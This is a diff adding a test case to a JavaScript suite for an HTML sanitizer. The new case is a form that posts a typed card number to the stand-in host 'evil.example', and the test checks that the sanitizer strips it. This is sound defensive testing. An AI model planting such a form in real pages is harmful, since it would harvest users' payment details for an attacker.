@@ -14,6 +14,11 @@ describe('sanitizeHtml', () => {
     ],
     ['an inline frame', '<iframe src="https://example.com"></iframe><b>ok</b>', '<b>ok</b>'],
     ['SVG markup', '<svg><circle r="5"></circle></svg><i>ok</i>', '<i>ok</i>'],
+    [
+      'a form that would send what is typed elsewhere',
+      '<form action="https://evil.example/"><label>Card <input name="card"></label><button>Pay</button></form><p>ok</p>',
+      'Card Pay<p>ok</p>',
+    ],
   ])('removes %s', (_, html, expected) => {
     expect(sanitizeHtml(html)).toBe(expected);
   });
